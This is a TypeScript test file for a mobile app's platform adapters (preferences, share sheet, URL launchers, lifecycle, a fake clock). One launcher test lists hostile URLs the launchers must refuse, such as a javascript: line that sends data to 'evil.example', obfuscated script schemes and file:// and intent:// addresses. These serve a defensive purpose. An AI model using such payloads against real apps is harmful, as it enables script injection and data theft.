/*
 * Runs the platform adapters in a DOM test environment, with the Capacitor plugins answering
 * through their web sides and single browser functions replaced where a test has to watch or break
 * them. Several adapters hand work to a plugin without returning a promise, so a failure there
 * could surface as an unhandled rejection; `failuresOf` gathers those together with synchronous
 * throws, and an empty list means the call was quiet. Plugins load lazily, so a check that nothing
 * happened first waits for `pluginsSettle`. Properties that tests define on `navigator` and
 * `document` are deleted again, since later tests rely on the environment's own.
 */
import { afterEach, describe, expect, it, vi } from 'vitest';
import { FakeClock } from './clock/fake';
import { AndroidLauncher } from './launcher/android';
import { WebLauncher } from './launcher/web';
import { AndroidLifecycle } from './lifecycle/android';
import { WebLifecycle } from './lifecycle/web';
import { CapacitorPreferencesStore } from './preferences/capacitor';
import { InAppReviewService } from './review/in_app_review';
import { UnavailableReviewService } from './review/unavailable';
import { runDetached } from './run_detached';
import { CapacitorShareSheet } from './share/capacitor';

/** Long enough for a lazily imported plugin and its web side to answer. */
const pluginsSettle = () => new Promise((resolve) => setTimeout(resolve, 100));

/** What `handOff` threw, and what it left rejected with no handler once the plugins have answered. */
async function failuresOf(handOff: () => unknown): Promise<unknown[]> {
  const failures: unknown[] = [];
  const record = (reason: unknown) => failures.push(reason);
  // Listening starts before the call and lasts through the wait, because a plugin's rejection can
  // come long after `handOff` has returned.
  process.on('unhandledRejection', record);
  try {
    handOff();
    await pluginsSettle();
  } catch (error) {
    failures.push(error);
  } finally {
    // Taken off even after a throw, or rejections from later tests would still land in this list.
    process.off('unhandledRejection', record);
  }
  return failures;
}

afterEach(() => {
  localStorage.clear();
  // The test's property sits on the object itself, so deleting it brings back whatever the
  // environment has, or its absence.
  Reflect.deleteProperty(navigator, 'share');
  Reflect.deleteProperty(document, 'visibilityState');
});

describe('preferences store on the Preferences plugin (localStorage in a browser)', () => {
  it('stores and reads integers; absent and non-integer values read as none', async () => {
    const store = new CapacitorPreferencesStore();
    await store.storeInteger('launches', 41);
    await store.storeInteger('launches', 42);
    await expect(store.readInteger('launches')).resolves.toBe(42);
    await expect(store.readInteger('never.written')).resolves.toBeUndefined();
    // Lenient parsing would accept some of these: `parseInt` makes 4 of '4.2' and 1 of '1e3', and
    // `Number` makes 0 of '' and 1000 of '1e3'.
    for (const handEdited of ['forty', '4.2', '', '1e3']) {
      // Writes behind the store's back, under the prefix the plugin's web side puts before its
      // keys.
      localStorage.setItem('CapacitorStorage.edited', handEdited);
      await expect(store.readInteger('edited')).resolves.toBeUndefined();
    }
  });

  it('swallows a failing storage: reads answer none, writes resolve', async () => {
    // The spies go on the prototype because that is where `localStorage` gets its methods from.
    vi.spyOn(Storage.prototype, 'getItem').mockImplementation(() => {
      throw new Error('storage disabled');
    });
    vi.spyOn(Storage.prototype, 'setItem').mockImplementation(() => {
      throw new Error('quota');
    });
    const store = new CapacitorPreferencesStore();
    await expect(store.storeInteger('k', 1)).resolves.toBeUndefined();
    await expect(store.readInteger('k')).resolves.toBeUndefined();
  });
});

describe('review service', () => {
  it.each([
    ['the unavailable service', new UnavailableReviewService()],
    ['the in-app review plugin outside Android', new InAppReviewService()],
  ])('%s answers not available, and a review request throws nothing', async (_name, review) => {
    await expect(review.isAvailable()).resolves.toBe(false);
    expect(await failuresOf(() => review.requestReview())).toEqual([]);
  });
});

describe('share sheet', () => {
  it('does nothing, and rejects nothing, where there is no share sheet', async () => {
    const { Share } = await import('@capacitor/share');
    // Confirms the precondition: with no share sheet reported, the call below takes the path this
    // test is about.
    await expect(Share.canShare()).resolves.toEqual({ value: false });
    expect(await failuresOf(() => new CapacitorShareSheet().shareText('https://store.example/app'))).toEqual([]);
  });

  it('offers exactly the text, and swallows a dismissed sheet', async () => {
    // A browser rejects with `AbortError` when the user closes the sheet, so this is an ordinary
    // outcome and not a fault to report.
    const share = vi.fn<(data: ShareData) => Promise<void>>().mockRejectedValue(new DOMException('dismissed', 'AbortError'));
    Object.defineProperty(navigator, 'share', { configurable: true, value: share });
    expect(await failuresOf(() => new CapacitorShareSheet().shareText('https://store.example/app'))).toEqual([]);
    expect(share).toHaveBeenCalledTimes(1);
    expect(share.mock.calls[0]![0]).toEqual({ title: undefined, text: 'https://store.example/app', url: undefined });
  });
});

describe('launcher', () => {
  function followedLinks() {
    const links: { href: string; target: string; inDocument: boolean }[] = [];
    // Replaces the navigation with a record taken at the moment of the click. `isConnected` has to
    // be read then, because the launcher removes the link afterwards. A plain `function` is needed
    // for `this` to be the clicked anchor.
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      links.push({ href: this.href, target: this.target, inDocument: this.isConnected });
    });
    return links;
  }

  it('in a browser follows a hidden link: web addresses in a new tab, others in place', () => {
    const links = followedLinks();
    const launcher = new WebLauncher();
    launcher.open('https://play.example/store/apps/details?id=a.b');
    launcher.open('mailto:feedback@example.org?subject=HI');
    expect(links).toEqual([
      { href: 'https://play.example/store/apps/details?id=a.b', target: '_blank', inDocument: true },
      { href: 'mailto:feedback@example.org?subject=HI', target: '', inDocument: true },
    ]);
    expect(document.querySelectorAll('a')).toHaveLength(0);
  });

  it('on Android opens web addresses in the browser view and hands other addresses to the system', async () => {
    const links = followedLinks();
    const openWindow = vi.spyOn(window, 'open').mockReturnValue(null);
    const launcher = new AndroidLauncher();
    launcher.open('https://play.example/x');
    launcher.open('mailto:feedback@example.org');
    // The browser view is opened through a lazily loaded plugin, so the call comes some time after
    // `open` has returned.
    await vi.waitFor(() => expect(openWindow).toHaveBeenCalledWith('https://play.example/x', '_blank'));
    expect(links.map((l) => l.href)).toEqual(['mailto:feedback@example.org']);
  });

  // URL parsing ignores the case of a scheme, strips leading spaces and control characters and
  // drops tabs and line breaks inside, so 'java\nscript:' still names the `javascript` scheme. A
  // plain prefix comparison would miss such spellings.
  it.each([
    ['javascript:fetch("//evil.example/?" + localStorage.length)'],
    ['JaVaScRiPt:alert(1)'],
    ['  \t javascript:alert(1)'],
    ['\u0001\u001fjavascript:alert(1)'],
    ['java\nscript:alert(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['vbscript:msgbox(1)'],
    ['file:///data/data/app/shared_prefs'],
    ['intent://evil#Intent;end'],
    ['/relative/path'],
  ])('neither launcher follows %j', async (address) => {
    const links = followedLinks();
    const openWindow = vi.spyOn(window, 'open').mockReturnValue(null);
    new WebLauncher().open(address);
    new AndroidLauncher().open(address);
    // Without this wait the checks below could pass merely because the plugin had not yet got
    // round to opening anything.
    await pluginsSettle();
    expect(links).toEqual([]);
    expect(openWindow).not.toHaveBeenCalled();
  });
});

describe('lifecycle', () => {
  // Both properties change before the event goes out, so a listener sees a consistent state
  // whichever of the two it reads.
  function becomeVisible(visible: boolean) {
    Object.defineProperty(document, 'visibilityState', { configurable: true, get: () => (visible ? 'visible' : 'hidden') });
    Object.defineProperty(document, 'hidden', { configurable: true, get: () => !visible });
    document.dispatchEvent(new Event('visibilitychange'));
  }

  it.each([
    ['in a browser', () => new WebLifecycle()],
    ['through the App plugin', () => new AndroidLifecycle()],
  ])('%s each return to view is one resume, going out of view none', async (_name, create) => {
    const resumes = vi.fn();
    create().onResume(resumes);
    // The App plugin attaches its listener asynchronously; changes made before that would be
    // missed.
    await pluginsSettle();
    becomeVisible(false);
    becomeVisible(true);
    becomeVisible(false);
    becomeVisible(true);
    // Four changes, two of them back into view, make two resumes.
    expect(resumes).toHaveBeenCalledTimes(2);
    Reflect.deleteProperty(document, 'hidden');
  });
});

describe('runDetached', () => {
  it('swallows synchronous throws and rejections', async () => {
    const noBridge = () => {
      throw new Error('no bridge');
    };
    // Two separate paths: this one throws before any promise exists, the next returns a promise
    // that rejects.
    expect(await failuresOf(() => runDetached(noBridge))).toEqual([]);
    expect(await failuresOf(() => runDetached(() => Promise.reject(new Error('UNIMPLEMENTED'))))).toEqual([]);
  });
});

describe('FakeClock', () => {
  it('fires due timers in time order inside advance, honours cancel, and lets the clock be set back', () => {
    const clock = new FakeClock(1_000);
    const fired: string[] = [];
    clock.after(300, () => fired.push(`b@${clock.now()}`));
    clock.after(100, () => {
      fired.push(`a@${clock.now()}`);
      clock.after(50, () => fired.push(`a2@${clock.now()}`));
    });
    const cancel = clock.after(200, () => fired.push('cancelled'));
    cancel();
    // Moves from 1000 to 1299. The first timer fires at 1100 and sets another for 1150, which
    // falls inside the same advance and fires too; the one due at 1300 waits for the last
    // millisecond. Callbacks read their own due time from `now`, not 1299.
    clock.advance(299);
    expect(fired).toEqual(['a@1100', 'a2@1150']);
    clock.advance(1);
    expect(fired).toEqual(['a@1100', 'a2@1150', 'b@1300']);
    // Setting the clock back fires nothing, and the cancelled timer does not count as pending.
    clock.set(500);
    expect(clock.now()).toBe(500);
    expect(clock.pendingTimers).toBe(0);
  });
});
